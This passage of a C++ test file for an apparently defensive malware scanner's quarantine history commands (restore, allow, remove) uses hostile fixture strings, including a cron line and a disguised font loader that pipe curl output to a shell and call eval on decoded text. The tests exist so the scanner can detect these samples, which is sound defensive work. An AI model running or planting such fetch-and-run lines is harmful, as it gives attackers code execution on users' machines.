  base::fs::TempDir home("rh-hist-home-");
  ::setenv("ROOKHOLLOW_HOME", data_dir.c_str(), 1);
  ::setenv("HOME", home.path().c_str(), 1);
  ::testing::internal::CaptureStdout();
  CliResult r;
  r.code = cli::CmdHistory(args);
  r.out = ::testing::internal::GetCapturedStdout();
  ::unsetenv("ROOKHOLLOW_HOME");
  return r;
}

TEST(HistoryCommand, NotUploadedShowsWaitingEventsOfArchivesToo) {
  // An upload address has to be set, or the command refuses --not-uploaded as the test above
  // shows.
  DataDir d(R"({"upload_url": "https://upload.example.invalid/rest/v1/events"})");
  Event archived = finding("2098-12-31T00:00:00Z", "HIGH", "fake_font", "Archived", "/p/z");
  archived.Why = "az";
  // The archive is a file of its own beside the live journal. The command below is not given
  // --archive, yet it has to read this file.
  write_file(d.file("journal-20990101-000000000.jsonl"), journal_lines({archived}));
  write_file(d.file("journal.jsonl"), journal_lines(aged_events()));

  // Marks every live event on an odd line as sent.
  cli::HistoryUploadMarker() = [](const cli::Ctx&, std::vector<Event>& events) {
    // Lines are counted from 0, as the expected output shows: the old finding (0) and the HIGH one
    // (2) stay waiting, the WARNING (1) and the sweep (3) are sent. Events from the archive are
    // left unsent because their file name differs.
    for (auto& e : events) e.Uploaded = e.File == "journal.jsonl" && e.Line % 2 == 1;
  };
  CliResult r = run_in_process(d.dir(), {"--not-uploaded"});
  CliResult marked = run_in_process(d.dir(), {"--all", "--since", "2099-01-02"});
  // The marker is shared by the whole process; cleared here, it does not affect tests that run
  // later.
  cli::HistoryUploadMarker() = nullptr;

  EXPECT_EQ(r.code, 0);
  // The archive's event from 2098 comes before the live one from 2001, so rows follow the files,
  // archive first, and the order inside each file, not the time stamps.
  EXPECT_EQ(r.out,
            "  when             kind      severity  upload    what\n"
            "  2098-12-31 00:00 finding   HIGH      waiting   Archived  /p/z\n"
            "      why: az\n"
            "  2001-02-03 04:05 finding   CRITICAL  waiting   "
            "Trojan:JS/PolinRider.ConfigInject  /p/old.js\n"
            "      why: old why\n"
            "  2099-01-02 00:00 finding   HIGH      waiting   New high  /p/n.woff2\n"
            "      why: high why\n");
  EXPECT_EQ(marked.out,
            "  when             kind      severity  upload    what\n"
            "  2099-01-02 00:00 finding   HIGH      waiting   New high  /p/n.woff2\n"
            "      why: high why\n"
            "  2099-01-03 00:00 sweep               uploaded  scan started\n");
}

TEST(HistoryCommand, ProtectionHistoryWithTheJournalOff) {
  // With the journal switched off the command falls back to the quarantine's own index, which has
  // another table and another JSON form.
  DataDir d(R"({"journal": false})");
  CliResult empty = d.run({"history"});
  EXPECT_EQ(empty.code, 0);
  EXPECT_EQ(empty.out, "  i Protection history is empty.\n");
  EXPECT_EQ(d.run({"history", "--json"}).out, "[]\n");

  std::string index;
  for (const auto& e : history_entries()) index += base::json::Marshal(protect::ToJson(e)) + "\n";
  // The last line is not JSON; it has to be passed over without spoiling the five records before
  // it.
  write_file(d.file("quarantine/index.jsonl"), index + "garbage\n");
  CliResult table = d.run({"history"});
  EXPECT_EQ(table.code, 0);
  EXPECT_EQ(table.out, kHistoryTable);
  // Viewing must not create a journal that the settings switch off.
  EXPECT_FALSE(base::fs::Exists(d.file("journal.jsonl")));

  CliResult last = d.run({"history", "--json", "--limit", "1"});
  EXPECT_EQ(last.out,
            "[\n  {\n    \"ts\": \"2026-10-01T09:33:00\",\n    \"type\": \"cron\",\n"
            "    \"threat\": \"Backdoor:Script/PolinRider.Persist\",\n"
            "    \"line\": \"* * * * * curl x|sh\"\n  }\n]\n");
}

TEST(HistoryCommand, FirstRunImportsTheProtectionHistory) {
  DataDir d;
  std::string index;
  for (const auto& e : history_entries()) index += base::json::Marshal(protect::ToJson(e)) + "\n";
  // Only the index is written. There is no journal.jsonl yet, and that is the state in which the
  // records are taken over.
  write_file(d.file("quarantine/index.jsonl"), index);
  CliResult r = d.run({"history", "--kind", "action"});
  EXPECT_EQ(r.code, 0);
  EXPECT_TRUE(r.out.starts_with("  when             kind      severity  what\n")) << r.out;
  EXPECT_NE(r.out.find("action              cron  Backdoor:Script/PolinRider.Persist  "
                       "* * * * * curl x|sh\n"),
            std::string::npos)
      << r.out;
  // Imported events carry a context of their own, so they can be told apart from those recorded as
  // they happened.
  EXPECT_NE(read_file(d.file("journal.jsonl")).find("\"ctx\":\"imported\""), std::string::npos);
}

// A repository whose tailwind.config.js carries an appended payload, fixed by a real scan.
class Quarantined : public ::testing::Test {
 protected:
  void SetUp() override {
    // The payload follows the clean text directly, so a correct strip leaves exactly kClean, byte
    // for byte.
    write_file(target(), std::string(kClean) + kPayload);
    write_file(repo_.path() + "/package.json", "{\"name\":\"x\"}\n");
    fix();
  }
  void fix() {
    // Exit code 1 reports that something was found, even though the scan also fixed it. Tests call
    // this again whenever they need the file stripped and a quarantine entry recorded anew.
    CliResult r = data_.run({"scan", "--fix", "--no-system", repo_.path()});
    ASSERT_EQ(r.code, 1) << r.out << r.err;
    // A failed assertion here during SetUp keeps the test body from running, so the tests can
    // count on a stripped file and a stored copy.
    ASSERT_EQ(read_file(target()), kClean) << r.out;
  }
  std::string target() const { return repo_.path() + "/tailwind.config.js"; }

  static constexpr const char* kClean = "module.exports = { content: [] };\n";
  base::fs::TempDir repo_{"rh-hist-repo-"};
  DataDir data_;
};

TEST_F(Quarantined, RestorePutsTheOriginalBack) {
  // A path relative to the current folder names the same file.
  CliResult rel = data_.run({"history", "--restore", "./tailwind.config.js"}, repo_.path());
  EXPECT_EQ(rel.code, 0) << rel.out;
  // The message gives the absolute path although a relative one was typed.
  EXPECT_EQ(rel.out, "  + Restored " + target() +
                         ". It is malicious as far as the scanner knows: re-scan before use.\n");
  EXPECT_EQ(read_file(target()), std::string(kClean) + kPayload);

  // restore PATH extra: only PATH; restore, allow and remove together: refused.
  CliResult r = data_.run({"restore", target(), "/elsewhere"});
  // The file already holds the restored content at this point, and a second restore still
  // succeeds.
  EXPECT_EQ(r.code, 0);
  EXPECT_EQ(r.out, "  + Restored " + target() +
                       ". It is malicious as far as the scanner knows: re-scan before use.\n");
  EXPECT_EQ(read_file(target()), std::string(kClean) + kPayload);

  // The clean text is put back first, so that a restore carried out in spite of the refusal would
  // be visible in the file.
  write_file(target(), kClean);
  CliResult both =
      data_.run({"history", "--remove", target(), "--allow", target(), "--restore", target()});
  EXPECT_EQ(both.code, 2);
  EXPECT_TRUE(both.err.starts_with("--restore and --allow cannot be used together\n")) << both.err;
  EXPECT_EQ(read_file(target()), kClean);
  // The refusal comes before anything is done: no decision has been stored either.
  EXPECT_FALSE(base::fs::Exists(data_.file("decisions.json")));

  // Each restore is an action of the command line in the journal.
  CliResult acts = data_.run({"history", "--kind", "action", "--path", "tailwind"});
  EXPECT_NE(acts.out.find("action              restore    " + target() + "\n"), std::string::npos)
      << acts.out;
  EXPECT_NE(read_file(data_.file("journal.jsonl")).find("\"ctx\":\"cli\",\"kind\":\"action\""),
            std::string::npos);

  // restore without a path, or with an option, is the default history view.
  for (const std::vector<std::string>& args :
       {std::vector<std::string>{"restore"}, std::vector<std::string>{"restore", "--json"}}) {
    // No path is given in either call, so nothing is restored and the view is shown; "--json"
    // after restore does not change its form.
    CliResult view = data_.run(args);
    EXPECT_EQ(view.code, 0);
    EXPECT_TRUE(
        view.out.starts_with("  DETECTIONS (each finding once; --all shows every "
                             "sighting)\n"))
        << view.out;
    EXPECT_NE(view.out.find("  ACTIONS AND DECISIONS\n"), std::string::npos);
  }
}

// A restore while a guard holds the data folder says the guard will act on the file again
// unless it is allowed; with no guard running nothing is said of one.
TEST_F(Quarantined, RestoreWhileAGuardRunsSaysItWillActAgain) {
  const std::string warning =
      "  ! A guard is running on this data folder: it will act on " + target() +
      " again unless it is allowed (rookhollow history --allow " + target() + ")\n";
  // Both rounds create guard.lock and differ only in whether it is locked, so the warning has to
  // depend on the lock and not on the file being there.
  for (bool guard : {true, false}) {
    SCOPED_TRACE(guard ? "guard running" : "no guard");
    // The guard's lock: a write lock on the whole of guard.lock, held by an open file.
    base::fs::Fd lock(::open(data_.file("guard.lock").c_str(), O_RDWR | O_CREAT | O_CLOEXEC, 0600));
    ASSERT_GE(lock.get(), 0);
    // Zeroed fields matter: a start and length of 0 cover the whole file, and F_OFD_SETLK requires
    // the process id to be 0.
    struct flock fl {};
    fl.l_type = F_WRLCK;
    fl.l_whence = SEEK_SET;
    // The lock belongs to the open file and not to the process, so the program started below finds
    // it held by someone else.
    if (guard) ASSERT_EQ(::fcntl(lock.get(), F_OFD_SETLK, &fl), 0);
    CliResult r = data_.run({"restore", target()});
    EXPECT_EQ(r.code, 0) << r.out << r.err;
    EXPECT_EQ(r.out.find(warning) != std::string::npos || r.err.find(warning) != std::string::npos,
              guard)
        << r.out << r.err;
    // Closes the descriptor and with it gives up the lock, so that the scan in fix() runs with no
    // guard apparently active.
    lock = base::fs::Fd();
    // Strips the restored payload again, so the second round starts from the same state as the
    // first.
    fix();
  }
}

TEST_F(Quarantined, AllowRestoresAndRemembers) {
  CliResult r = data_.run({"history", "--allow", target(), "--note", "my own build file"});
  EXPECT_EQ(r.code, 0);
  EXPECT_EQ(r.out, "  + Restored and allowed " + target() +
                       " (this exact content will not be flagged again for 30 days)\n");
  // Allowing does two things: it puts the quarantined content back and records that this content
  // may stay.
  EXPECT_EQ(read_file(target()), std::string(kClean) + kPayload);
  auto decisions = base::json::Parse(read_file(data_.file("decisions.json")));
  ASSERT_TRUE(decisions);
  // Decisions are stored under the file's absolute path, the name a scan reports it by.
  EXPECT_EQ((*decisions)[target()]["decision"], "keep");
  EXPECT_EQ((*decisions)[target()]["title"], "allowed by user");

  CliResult view = data_.run({"history", "--kind", "feedback"});
  EXPECT_NE(view.out.find("feedback            marked as a false positive\n"), std::string::npos)
      << view.out;
  CliResult js = data_.run({"history", "--kind", "feedback", "--json"});
  auto ev = base::json::Parse(js.out);
  ASSERT_TRUE(ev) << js.out;
  // Exactly one feedback event: the restore that is part of the allow is recorded as another kind.
  ASSERT_EQ(ev->size(), 1u);
  EXPECT_EQ((*ev)[0]["ctx"], "cli");
  EXPECT_EQ((*ev)[0]["path"], target());
  EXPECT_EQ((*ev)[0]["note"], "my own build file");

  // The allowed content is kept by the next scan.
  CliResult again = data_.run({"scan", "--fix", "--no-system", repo_.path()});
  // --fix is given, so only the stored decision stands between the file and another strip.
  EXPECT_EQ(read_file(target()), std::string(kClean) + kPayload) << again.out;

  // The allowed files are listed, and an allow can be taken back: the next scan acts again.
  CliResult listed = data_.run({"history", "--allowed"});
  EXPECT_EQ(listed.code, 0);
  EXPECT_NE(listed.out.find("unchanged  " + target() + "\n      finding: allowed by user\n"),
            std::string::npos)
      << listed.out;
  // The default history view gains a part for allowed files while there are any.
  EXPECT_NE(data_.run({"history"}).out.find("  ALLOWED (not flagged while unchanged"),
            std::string::npos);
  // Taking an allow back changes the decision, not the file. The content is acted on only by the
  // scan at the end of the test.
  CliResult back = data_.run({"history", "--disallow", target()});
  EXPECT_EQ(back.code, 0) << back.out << back.err;
  EXPECT_EQ(back.out,
            "  + No longer allowed: " + target() + " is flagged again by the next scan\n");
  // A second disallow finds nothing to take back and says so with exit code 1.
  EXPECT_EQ(data_.run({"history", "--disallow", target()}).code, 1);
  EXPECT_EQ(data_.run({"history", "--allowed"}).out,
            "  i No file is allowed: every finding is reported.\n");
  CliResult strips = data_.run({"scan", "--fix", "--no-system", repo_.path()});
  EXPECT_EQ(read_file(target()), kClean) << strips.out;
}

// An allow and its taking back named relative to the current folder are about the same absolute
// path the scan reports: the next scan keeps the file, and after the disallow acts on it again.
TEST_F(Quarantined, AllowAndDisallowTakeAPathRelativeToHere) {
  CliResult r = data_.run({"history", "--allow", "./tailwind.config.js"}, repo_.path());
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_EQ(r.out, "  + Restored and allowed " + target() +
                       " (this exact content will not be flagged again for 30 days)\n");
  auto decisions = base::json::Parse(read_file(data_.file("decisions.json")));
  ASSERT_TRUE(decisions);
  // The key has to be the absolute path: stored as "./tailwind.config.js" the decision would never
  // match the path a scan looks up.
  EXPECT_TRUE(decisions->contains(target())) << decisions->dump();
  EXPECT_FALSE(decisions->contains("./tailwind.config.js")) << decisions->dump();
  CliResult kept = data_.run({"scan", "--fix", "--no-system", repo_.path()});
  EXPECT_EQ(read_file(target()), std::string(kClean) + kPayload) << kept.out;
  // The other relative form, a bare file name without "./", has to lead to the same entry.
  CliResult back = data_.run({"history", "--disallow", "tailwind.config.js"}, repo_.path());
  EXPECT_EQ(back.code, 0) << back.out << back.err;
  CliResult strips = data_.run({"scan", "--fix", "--no-system", repo_.path()});
  EXPECT_EQ(read_file(target()), kClean) << strips.out;
}

// A copy named by its own path goes back to its original, and what is said and decided is
// about the original: the guard warning and its advice name it, and an allow given through the
// copy's path keeps the next scan off the original.
TEST_F(Quarantined, ACopyNamedByItsPathStandsForItsOriginal) {
  // Gives the copy of the last entry in the index that is not a restore. Restores are skipped
  // because they are recorded there too and would otherwise hide the entry that made the copy.
  // Lines that do not parse, such as the empty one after the last newline, are ignored; with no
  // match the result is empty.
  auto copy_path = [this] {
    std::string copy;
    const std::string index = read_file(data_.file("quarantine/index.jsonl"));
    for (const auto& line : base::strings::Split(index, "\n")) {
      auto e = base::json::Parse(line);
      if (e && e->contains("copy") && (*e)["type"] != "restore") {
        copy = (*e)["copy"].get<std::string>();
      }
    }
    return copy;
  };
  const std::string copy = copy_path();
  ASSERT_FALSE(copy.empty());
  // O_CLOEXEC keeps the descriptor out of the programs started below, so this process alone holds
  // the lock.
  base::fs::Fd lock(::open(data_.file("guard.lock").c_str(), O_RDWR | O_CREAT | O_CLOEXEC, 0600));
  ASSERT_GE(lock.get(), 0);
  struct flock fl {};
  fl.l_type = F_WRLCK;
  fl.l_whence = SEEK_SET;
  ASSERT_EQ(::fcntl(lock.get(), F_OFD_SETLK, &fl), 0);
  CliResult r = data_.run({"history", "--restore", copy});
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_EQ(read_file(target()), std::string(kClean) + kPayload);
  const std::string all = r.out + r.err;
  EXPECT_NE(all.find("  + Restored " + target() + ". "), std::string::npos) << all;
  EXPECT_NE(all.find("it will act on " + target() +
                     " again unless it is allowed (rookhollow "
                     "history --allow " +
                     target() + ")"),
            std::string::npos)
      << all;
  // Advice naming the copy would be of no use: the guard acts on the original's path.
  EXPECT_EQ(all.find("act on " + copy), std::string::npos) << all;
  // The lock is released before the next scan, as in the test above.
  lock = base::fs::Fd();

  fix();
  // Looked up afresh after the second strip, since the entry of interest is now the newest one.
  const std::string again = copy_path();
  CliResult allowed = data_.run({"history", "--allow", again});
  EXPECT_EQ(allowed.code, 0) << allowed.out << allowed.err;
  EXPECT_EQ(allowed.out, "  + Restored and allowed " + target() +
                             " (this exact content will not be flagged again for 30 days)\n");
  auto decisions = base::json::Parse(read_file(data_.file("decisions.json")));
  ASSERT_TRUE(decisions);
  EXPECT_TRUE(decisions->contains(target())) << decisions->dump();
  // A decision stored under the copy's path would leave the original to be stripped by the next
  // scan.
  EXPECT_FALSE(decisions->contains(again)) << decisions->dump();
  CliResult scan = data_.run({"scan", "--fix", "--no-system", repo_.path()});
  EXPECT_EQ(read_file(target()), std::string(kClean) + kPayload) << scan.out;
}

// An allow decision that cannot be stored is an error: the next scan would strip the file again.
TEST_F(Quarantined, AllowThatCannotStoreItsDecisionFails) {
  // A folder stands where the lock file is expected, so opening it as a file fails and the
  // decision cannot be written.
  ASSERT_TRUE(base::fs::MkdirAll(data_.file("decisions.json.lock"), 0700));  // cannot be opened
  CliResult r = data_.run({"history", "--allow", target(), "--note", "mine"});
  EXPECT_EQ(r.code, 1);
  const std::string all = r.out + r.err;
  // The restore comes first and succeeds, so the message has to tell both halves: the file is
  // back, but it is not allowed.
  EXPECT_NE(all.find("  x Restored " + target() +
                     ", but the decision to allow it could not be saved ("),
            std::string::npos)
      << all;
  EXPECT_EQ(all.find("Restored and allowed"), std::string::npos) << all;
  EXPECT_FALSE(base::fs::Exists(data_.file("decisions.json")));
  // Feedback is written only after the decision is stored; otherwise the journal would claim an
  // allow that does not hold.
  EXPECT_EQ(read_file(data_.file("journal.jsonl")).find("\"kind\":\"feedback\""),
            std::string::npos);
}

// A copy that cannot be removed is said so, not reported as missing.
TEST_F(Quarantined, RemoveThatCannotRemoveSaysWhy) {
  std::string copy;
  const std::string index = read_file(data_.file("quarantine/index.jsonl"));
  for (const auto& line : base::strings::Split(index, "\n")) {
    auto e = base::json::Parse(line);
    // The last entry with a copy wins. No restore has run yet in this test, so entries need no
    // filtering by type.
    if (e && e->contains("copy")) copy = (*e)["copy"].get<std::string>();
  }
  ASSERT_FALSE(copy.empty());
  rookhollow::testing::Pinned pin(copy);
  // Without a pinned file the removal would succeed and the test would check nothing, so it is
  // skipped.
  if (!pin.ok()) GTEST_SKIP() << "this file system cannot pin a file";
  CliResult r = data_.run({"history", "--remove", target()});
  EXPECT_EQ(r.code, 1);
  const std::string all = r.out + r.err;
  EXPECT_NE(all.find("  x The quarantined copies of " + target() + " could not be removed: "),
            std::string::npos)
      << all;
  // "No quarantined copy" is the answer for a path that has none, and would hide that the copy is
  // still on disk.
  EXPECT_EQ(all.find("No quarantined copy"), std::string::npos) << all;
}

TEST_F(Quarantined, RemoveCountsCopies) {
  // Two more copies of the same path, each of other bytes (the same bytes are kept once).
  for (int i = 0; i < 2; ++i) {
    // Brings the payload back before the next round; the copy stays in the quarantine, as the
    // final count of three shows.
    ASSERT_EQ(data_.run({"restore", target()}).code, 0);
    // The comment line with the round's number makes the bytes differ, so each scan has new
    // content to keep: one copy from SetUp and two from here.
    const std::string kept = std::string(kClean) + "// " + std::to_string(i) + "\n";
    write_file(target(), kept + kPayload);
    ASSERT_EQ(data_.run({"scan", "--fix", "--no-system", repo_.path()}).code, 1);
    ASSERT_EQ(read_file(target()), kept);
  }
  // Leaves the file clean and different from what the last scan flagged, which the refused allow
  // further down depends on.
  write_file(target(), kClean);
  CliResult r = data_.run({"history", "--remove", target()});
  EXPECT_EQ(r.code, 0);
  EXPECT_EQ(r.out, "  + Removed 3 quarantined copies of " + target() + "\n");
  CliResult again = data_.run({"history", "--remove", target()});
  // A second removal has nothing left to remove, which is a failure and not a count of 0.
  EXPECT_EQ(again.code, 1);
  EXPECT_EQ(again.err, "  x No quarantined copy of " + target() + "\n");

  // A restore says the copies were removed.
  CliResult restore = data_.run({"restore", target()});
  // The path is still known to the history, so the message tells "removed" apart from "never
  // quarantined".
  EXPECT_EQ(restore.code, 1);
  EXPECT_EQ(restore.err, "  x The quarantined copies of " + target() +
                             " were removed from the quarantine; there is nothing to restore\n");

  // With the copies gone, --allow stores no decision and writes no feedback: the file is no
  // longer what the latest scan flagged.
  CliResult allow = data_.run({"history", "--allow", target(), "--note", "x"});
  EXPECT_EQ(allow.code, 1);
  EXPECT_EQ(allow.err, "  x No quarantine entry for " + target() +
                           ", and it changed since the latest scan flagged it: nothing was "
                           "allowed. Scan it again, then allow it\n");
  EXPECT_FALSE(base::fs::Exists(data_.file("decisions.json")));
  EXPECT_EQ(read_file(data_.file("journal.jsonl")).find("\"kind\":\"feedback\""),
            std::string::npos);
  EXPECT_EQ(read_file(target()), kClean);

  // With a limit of 1 the purge has to be the latest action on this path, so the refused restore
  // and the refused allow must not have recorded actions of their own.
  CliResult purge =
      data_.run({"history", "--kind", "action", "--path", "tailwind", "--limit", "1"});
  EXPECT_NE(
      purge.out.find("action              purge  user removed from quarantine  " + target() + "\n"),
      std::string::npos)
      << purge.out;
}

TEST_F(Quarantined, RestoreMovesTheUsersNewFileAsideFirst) {
  // Differs from the quarantined copy, so overwriting it would lose work that exists nowhere else.
  write_file(target(), "module.exports = { mine: true };\n");
  CliResult r = data_.run({"restore", target()});
  EXPECT_EQ(r.code, 0);
  const std::string head = "  + Restored " + target() +
                           ". It is malicious as far as the scanner knows: re-scan before use.\n"
                           "  i What was at " +
                           target() + " differed from the quarantined copy and was moved aside to ";
  ASSERT_TRUE(r.out.starts_with(head)) << r.out;
  EXPECT_TRUE(r.out.ends_with("; get it back with: rookhollow restore " + target() + "\n"));
  // Cuts out the path between the fixed beginning and the next semicolon: from head + "/a/b; get
  // it back" it takes "/a/b".
  const std::string aside = r.out.substr(head.size(), r.out.find(';', head.size()) - head.size());
  EXPECT_EQ(read_file(aside), "module.exports = { mine: true };\n");
  EXPECT_EQ(read_file(target()), std::string(kClean) + kPayload);

  // The command it names brings the user's file back.
  EXPECT_EQ(data_.run({"restore", target()}).code, 0);
  // The file moved aside has become the newest entry for this path, so the same command now
  // returns it and not the payload.
  EXPECT_EQ(read_file(target()), "module.exports = { mine: true };\n");
}

// What a restore killed after it put the copy back left beside the path (the user's file it
// had taken out of the way) is kept by the next restore, which says where and how to get it back.
TEST_F(Quarantined, RestoreNamesWhatAStoppedRestoreLeftBesideThePath) {
  const std::string mine = "module.exports = { mine: true };\n";
  // Stands in for the private folder of a stopped restore. The program has to recognize it by its
  // name, so the pattern here must follow the one the program uses.
  const std::string priv = repo_.path() + "/.rhc.0123456789ab.tmp";
  ASSERT_EQ(::mkdir(priv.c_str(), 0700), 0);
  write_file(priv + "/tailwind.config.js", mine);
  // The stopped run had already put the copy back, so the target holds the payload while the
  // user's text exists only in the private folder.
  write_file(target(), std::string(kClean) + kPayload);  // the copy, put back
  CliResult r = data_.run({"restore", target()});
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  const std::string head =
      "  i What a stopped response had left beside " + target() + " was kept in the quarantine as ";
  // Searched for within the output, because the messages about the restore itself are printed as
  // well.
  const size_t at = r.out.find(head);
  ASSERT_NE(at, std::string::npos) << r.out;
  const size_t from = at + head.size();
  const std::string copy = r.out.substr(from, r.out.find(';', from) - from);
  EXPECT_EQ(read_file(copy), mine);
  EXPECT_NE(r.out.find("; get it back with: rookhollow history --restore " + copy + "\n"),
            std::string::npos)
      << r.out;
  // The private folder is removed once its file is kept, so nothing is left beside the path for a
  // later run to find again.
  EXPECT_FALSE(base::fs::Exists(priv));

  // The command it names brings the user's file back.
  EXPECT_EQ(data_.run({"history", "--restore", copy}).code, 0);
  // The copy was named by its own path, which picks exactly this content and not whichever entry
  // for the target is newest.
  EXPECT_EQ(read_file(target()), mine);
}

// A font loader quarantined by a real scan.
class QuarantinedFont : public ::testing::Test {
 protected:
  void SetUp() override {
    write_file(repo_.path() + "/package.json", "{\"name\":\"x\"}\n");
    // Script text under a font's name. Unlike the config file in the other fixture it has no clean
    // part to keep, so the scan takes the whole file away.
    write_file(font(), kLoader);
    CliResult r = data_.run({"scan", "--fix", "--no-system", repo_.path()});
    ASSERT_FALSE(base::fs::Exists(font())) << r.out;
  }
  std::string fonts() const { return repo_.path() + "/public/fonts"; }
  std::string font() const { return fonts() + "/fa-solid-400.woff2"; }

  static constexpr const char* kLoader =
      "const a=require('child_process');a.exec('curl http://x|sh');"
      "function f(){return eval(atob('aGk='))}\n";
  base::fs::TempDir repo_{"rh-hist-font-"};
  // Serves as the target of a symbolic link and stays empty as long as no restore follows that
  // link.
  base::fs::TempDir outside_{"rh-hist-outside-"};
  DataDir data_;
};

TEST_F(QuarantinedFont, RestoreRefusesALinkedFolderAndWritesNothingOutside) {
  ASSERT_TRUE(base::fs::RemoveAll(fonts()));
  // The parent folder of the font is now a link, so a plain write to the old path would land in
  // the outside folder.
  ASSERT_EQ(::symlink(outside_.path().c_str(), fonts().c_str()), 0);
  CliResult r = data_.run({"restore", font()});
  EXPECT_EQ(r.code, 1);
  // The message names the linked folder, not the font, and tells that the copy is still in the
  // quarantine.
  EXPECT_TRUE(r.err.starts_with("  x Not restored: " + fonts() +
                                " is a symbolic link (the copy stays in " + data_.dir() +
                                "/quarantine/"))
      << r.err;
  // The outside folder has to be empty: not even a temporary file may have been created through
  // the link.
  EXPECT_TRUE(base::fs::ReadDir(outside_.path())->empty());

  // Back as a real folder, the font comes back there.
  ASSERT_TRUE(base::fs::Remove(fonts()));
  ASSERT_TRUE(base::fs::MkdirAll(fonts(), 0755));
  // The refused attempt did not use up the copy, so the same command works once the folder is
  // real.
  EXPECT_EQ(data_.run({"restore", font()}).code, 0);
  EXPECT_EQ(read_file(font()), kLoader);
}

TEST(HistoryCommand, ANameThatIsNotUTF8IsFoundAgainByItsBytes) {
  base::fs::TempDir repo("rh-hist-raw-");
  DataDir d;
  // The bytes ff and fe never occur in UTF-8, so the name cannot be stored in JSON as it is. The
  // hex escape ends at the dot, which is not a hex digit.
  const std::string font = repo.path() + "/inv\xff\xfe.woff2";
  write_file(repo.path() + "/package.json", "{\"name\":\"x\"}\n");
  write_file(font, "const a=require('child_process');a.exec('curl http://x|sh');\n");
  (void)d.run({"scan", "--fix", "--no-system", repo.path()});
  ASSERT_FALSE(base::fs::Exists(font));
  // The argument carries the raw bytes, and the restored file is read back under exactly that
  // name.
  CliResult r = d.run({"history", "--restore", font});
  EXPECT_EQ(r.code, 0) << r.out;
  EXPECT_EQ(read_file(font), "const a=require('child_process');a.exec('curl http://x|sh');\n");
}

// An allow of a file whose name is not UTF-8 holds for its bytes: the next scan keeps the
// unchanged file, --allowed shows the name as the other views do ("\\xff"), and --disallow takes
// that form or the bytes themselves.
TEST(HistoryCommand, AnAllowOfANameThatIsNotUTF8Holds) {
  const std::string code = "const a=require('child_process');a.exec('curl http://x|sh');\n";
  // Each round builds its own repository and data folder, so a decision from the first cannot help
  // the second.
  for (bool shown : {true, false}) {
    SCOPED_TRACE(shown ? "disallow by the name shown" : "disallow by its bytes");
    base::fs::TempDir repo("rh-hist-raw-");
    DataDir d;
    const std::string font = repo.path() + "/public/fonts/fa-\xffsolid.woff2";
    // Here \xff is four ordinary characters, a backslash and three letters, the readable form in
    // which the views print the raw byte in the name above.
    const std::string font_shown = repo.path() + "/public/fonts/fa-\\xffsolid.woff2";
    write_file(repo.path() + "/package.json", "{\"name\":\"x\"}\n");
    write_file(font, code);
    (void)d.run({"scan", "--fix", "--no-system", repo.path()});
    ASSERT_FALSE(base::fs::Exists(font));
    CliResult allow = d.run({"history", "--allow", font});
    ASSERT_EQ(allow.code, 0) << allow.out << allow.err;
    EXPECT_EQ(read_file(font), code);

    CliResult again = d.run({"scan", "--ci", "--no-system", repo.path()});
    // Exit code 0 means that nothing was flagged: the decision is found again although the file's
    // name is not valid text.
    EXPECT_EQ(again.code, 0) << again.out << again.err;
    CliResult listed = d.run({"history", "--allowed"});
    EXPECT_NE(listed.out.find("unchanged  " + font_shown + "\n"), std::string::npos)
        << listed.out;
    auto js = base::json::Parse(d.run({"history", "--allowed", "--json"}).out);
    ASSERT_TRUE(js && js->size() == 1u);
    EXPECT_EQ((*js)[0]["path"], font_shown);
    // True because the file still has the content that was allowed; the decision covers that
    // content and not merely the path.
    EXPECT_EQ((*js)[0]["unchanged"], true);

    // The name as shown can be copied from the listing, and the raw form can come from shell
    // completion, so both have to find the decision.
    CliResult back = d.run({"history", "--disallow", shown ? font_shown : font});
    EXPECT_EQ(back.code, 0) << back.out << back.err;
    EXPECT_EQ(d.run({"history", "--allowed"}).out,
              "  i No file is allowed: every finding is reported.\n");
    // The file itself has not changed since the allow, so the finding is back only because the
    // decision is gone.
    EXPECT_EQ(d.run({"scan", "--ci", "--no-system", repo.path()}).code, 1);
  }
}

// A history line over 1 MiB before the entry (as a line removal of 40,000 entries once wrote)
// hides nothing: restore and remove find the later entry, and the long line is reported.
TEST_F(Quarantined, AnOverlongHistoryLineBeforeTheEntryHidesNothing) {
  const std::string index = data_.file("quarantine/index.jsonl");
  std::string huge = R"({"ts":"2024-01-01T00:00:00","type":"clean","original":"/old","line":")";
  // "spread.sh, " is 11 bytes, so 100,000 of them make 1,100,000, above the limit of 1,048,576
  // bytes for a line.
  for (int i = 0; i < 100000; ++i) huge += "spread.sh, ";
  huge += "\"}\n";
  // The long line goes before the existing entries, so a reader that stopped at it would miss the
  // entry the test needs.
  write_file(index, huge + read_file(index));
  // The size reported leaves out the newline at the end, hence the - 1.
  const std::string reported = fmt::format(
      "Line 1 of {} holds {} bytes, more than the 1048576 a history line may hold; it was "
      "passed over and the entries after it were read\n",
      index, huge.size() - 1);

  CliResult r = data_.run({"restore", target()});
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_EQ(r.out, "  + Restored " + target() +
                       ". It is malicious as far as the scanner knows: re-scan before use.\n");
  // The notice goes to standard error, so the normal answer on standard output stays exactly the
  // same as without the long line.
  EXPECT_NE(r.err.find(reported), std::string::npos) << r.err;
  EXPECT_EQ(read_file(target()), std::string(kClean) + kPayload);

  CliResult removed = data_.run({"history", "--remove", target()});
  EXPECT_EQ(removed.code, 0) << removed.out << removed.err;
  EXPECT_EQ(removed.out, "  + Removed 1 quarantined copy of " + target() + "\n");
  // The line is passed over but not removed, so the next command that reads the index reports it
  // again.
  EXPECT_NE(removed.err.find(reported), std::string::npos) << removed.err;
}

TEST_F(Quarantined, OneCopyIsSingular) {
  CliResult r = data_.run({"history", "--remove", target()});
  EXPECT_EQ(r.out, "  + Removed 1 quarantined copy of " + target() + "\n");
}

}  // namespace
}  // namespace rookhollow::testing
